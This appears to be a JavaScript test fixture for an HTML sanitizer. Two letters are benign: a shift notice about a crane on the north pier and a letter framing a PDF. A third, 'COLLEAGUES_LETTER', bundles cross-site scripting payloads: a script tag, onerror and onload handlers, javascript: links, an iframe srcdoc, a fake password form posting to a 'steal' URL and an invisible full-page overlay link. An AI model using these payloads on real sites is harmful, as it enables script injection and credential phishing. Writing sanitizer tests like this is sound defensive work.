const PICTURE =
  "data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' width='320' height='160'><rect width='320' height='160' fill='%23cfe3ea'/><path d='M40 160V50h14v110zM54 50h190v10H54zM230 60v50h3V60z' fill='%23254b58'/><rect x='216' y='110' width='32' height='20' fill='%23d9822b'/></svg>";

export const SHIFT_LETTER = `<h2>New crane on the north pier</h2>
<p>From Monday on the <strong>early shift</strong> begins at <span style="color: #b3261e;">5:45</span>. Please read the <a href="https://example.com/safety" target="_blank">safety rules</a> before.</p>
<p><img src="${PICTURE}" width="50%" height="50%" alt="The crane" data-size-coefficient="2" data-size-option="MEDIUM" data-size-utils="%"></p>
<ul>
<li>Wear a helmet
<ul>
<li>Yellow for guests</li>
</ul>
</li>
<li>Stay behind the line</li>
</ul>
<table style="border-collapse: collapse; width: 100%;" border="1">
<tbody>
<tr>
<td><strong>Shift</strong></td>
<td><strong>Begins</strong></td>
</tr>
<tr>
<td>Early</td>
<td>5:45</td>
</tr>
</tbody>
</table>
<p>See you there,<br>Bram &Oslash;deg&aring;rd</p>`;

/** A text that tries to do harm. Each attempt that succeeds writes its name to `window.harm`. */
export const COLLEAGUES_LETTER = `<p>Hi! <b>Have a look</b> at this.</p>
<script>window.harm = 'script'</script>
<p><img src="x" alt="A picture that isn't there" onerror="window.harm = 'onerror'"></p>
<svg onload="window.harm = 'onload'"><a href="javascript:window.harm = 'svg'"><text y="20">x</text></a></svg>
<p><a href="javascript:window.harm = 'link'">A link</a></p>
<iframe src="/ta/acme.home" width="300" height="100"></iframe>
<iframe srcdoc="<script>parent.harm = 'srcdoc'</script>"></iframe>
<object data="/ta/acme.home"></object>
<style>body { display: none !important }</style>
<form action="https://example.com/steal"><label>Password <input type="password" name="password"></label><button type="submit" formaction="https://example.com/steal">Log in again</button></form>
<a href="https://example.com/steal" style="position: fixed; inset: 0; z-index: 99999; opacity: 0;">over the page</a>
<p id="_app" role="dialog" aria-modal="true">See you!</p>`;

/** A text that shows a file in a frame. */
export const PIER_LETTER = `<p>These rules hold on the north pier from now on:</p>
<p><iframe src="/sandbox/pdf/North%20pier.pdf" title="Rules for the north pier" width="720" height="480"></iframe></p>`;
